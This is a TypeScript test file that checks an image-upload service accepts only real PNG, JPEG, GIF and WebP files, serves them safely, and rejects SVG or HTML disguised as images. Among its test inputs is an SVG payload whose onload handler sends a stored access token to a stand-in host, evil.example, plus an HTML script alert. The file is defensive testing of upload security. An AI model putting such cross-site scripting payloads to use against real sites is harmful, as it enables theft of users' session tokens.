import { readFileSync } from 'node:fs';
import { beforeEach, describe, expect, it } from 'vitest';
import { fileService } from '../../src/test_support/local_service';
import { signIn } from '../../src/test_support/service_session';

const origin = await fileService();
let token = '';

const png = readFileSync(new URL('../seed/images/voucher.png', import.meta.url));
const bytes = (...parts: (number[] | string)[]) => Buffer.concat(parts.map((part) => (typeof part === 'string' ? Buffer.from(part, 'latin1') : Buffer.from(part))));
const jpeg = bytes([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10], 'JFIF\0');
const gif = bytes('GIF89a', [1, 0, 1, 0, 0, 0, 0]);
const webp = bytes('RIFF', [26, 0, 0, 0], 'WEBPVP8L', [13, 0, 0, 0, 0x2f]);
const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//evil.example/?\'+localStorage.getItem(\'CapacitorStorage.FENDRIX9.Access-Token\'))"/>');
const html = Buffer.from('<!doctype html><script>alert(document.domain)</script>');

interface Sent {
  name: string;
  type: string;
  bytes: Buffer;
}

async function upload(files: Sent[], headers: Record<string, string> = { 'Access-Token': token }) {
  const form = new FormData();
  for (const file of files) form.append('Files', new Blob([new Uint8Array(file.bytes)], { type: file.type }), file.name);
  form.append('Root', '/distribute/agent/');
  form.append('Name', '');
  const response = await fetch(`${origin}/upload/image/UploadToOss/`, { method: 'POST', headers, body: form });
  return response.json() as Promise<{ Code: string; Command: string; Data: { Host: string; Path: string[] } | null; Message: string }>;
}

/** A stored object as the storage serves it. */
async function served(path: string) {
  const response = await fetch(`${origin}/oss${path}`);
  return {
    status: response.status,
    type: response.headers.get('content-type'),
    nosniff: response.headers.get('x-content-type-options'),
    policy: response.headers.get('content-security-policy'),
    bytes: Buffer.from(await response.arrayBuffer()),
  };
}

beforeEach(async () => {
  await fetch(`${origin}/__test__/reset`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: '{}' });
  token = await signIn(origin);
});

describe('the upload of pictures', () => {
  it.each<[string, Sent, string]>([
    ['a PNG', { name: 'voucher.png', type: 'image/png', bytes: png }, '.png'],
    ['a JPEG', { name: 'photo.jpeg', type: 'image/jpeg', bytes: jpeg }, '.jpg'],
    ['a GIF', { name: 'moving.gif', type: 'image/gif', bytes: gif }, '.gif'],
    ['a WebP', { name: 'small.webp', type: 'image/webp', bytes: webp }, '.webp'],
    // The stored path's ending comes from the type, not from the name the client gave.
    ['a PNG named as a page', { name: 'index.html', type: 'image/png', bytes: png }, '.png'],
  ])('stores %s and serves it back with its type, never sniffed and never run as a page', async (_name, file, ending) => {
    const answer = await upload([file]);
    expect(answer.Code).toBe('CORRECT');
    const [path] = answer.Data!.Path;
    expect(path.endsWith(ending)).toBe(true);
    expect(await served(path)).toEqual({ status: 200, type: file.type, nosniff: 'nosniff', policy: 'sandbox', bytes: file.bytes });
  });

  it.each<[string, Sent[]]>([
    ['an SVG', [{ name: 'avatar.svg', type: 'image/svg+xml', bytes: svg }]],
    ['an SVG declared as a PNG', [{ name: 'avatar.png', type: 'image/png', bytes: svg }]],
    ['an HTML page declared as a PNG', [{ name: 'avatar.png', type: 'image/png', bytes: html }]],
    ['an HTML page declared as a PNG and HTML', [{ name: 'avatar.png', type: 'image/png,text/html', bytes: png }]],
    ['a JPEG declared as a PNG', [{ name: 'avatar.png', type: 'image/png', bytes: jpeg }]],
    ['a type the storage does not keep', [{ name: 'a.bmp', type: 'image/bmp', bytes: bytes('BM', [0, 0, 0, 0]) }]],
    ['an empty file', [{ name: 'a.png', type: 'image/png', bytes: Buffer.alloc(0) }]],
    [
      'a good PNG beside a page',
      [
        { name: 'a.png', type: 'image/png', bytes: png },
        { name: 'b.png', type: 'image/png', bytes: html },
      ],
    ],
  ])('refuses %s with a message', async (_name, files) => {
    const answer = await upload(files);
    expect(answer).toEqual({ Code: 'ERROR', Command: '', Data: null, Message: '仅支持上传 PNG、JPEG、WebP 或 GIF 图片' });
  });

  it.each<[string, Record<string, string>, string]>([
    ['no token', {}, 'UNAUTHORIZE'],
    ['a token the service never issued', { 'Access-Token': 'c0ffee00c0ffee00c0ffee00c0ffee00' }, 'UNAUTHORIZE'],
  ])('refuses a PNG sent with %s as a session that is gone', async (_name, headers, command) => {
    const answer = await upload([{ name: 'voucher.png', type: 'image/png', bytes: png }], headers);
    expect([answer.Code, answer.Command, answer.Data]).toEqual(['ERROR', command, null]);
  });

  it('refuses a PNG sent with a token that was logged out', async () => {
    await fetch(`${origin}/agent/agent_session/Logout`, { method: 'POST', headers: { 'Access-Token': token, 'content-type': 'application/json' }, body: '{}' });
    const answer = await upload([{ name: 'voucher.png', type: 'image/png', bytes: png }]);
    expect([answer.Code, answer.Command]).toEqual(['ERROR', 'UNAUTHORIZE']);
  });

  it('serves the demo pictures and a missing object with the same guard', async () => {
    const seed = await served('/seed/voucher.png');
    expect([seed.status, seed.type, seed.nosniff, seed.policy]).toEqual([200, 'image/png', 'nosniff', 'sandbox']);
    const missing = await served('/distribute/agent/none.png');
    expect([missing.status, missing.nosniff, missing.policy]).toEqual([404, 'nosniff', 'sandbox']);
  });
});
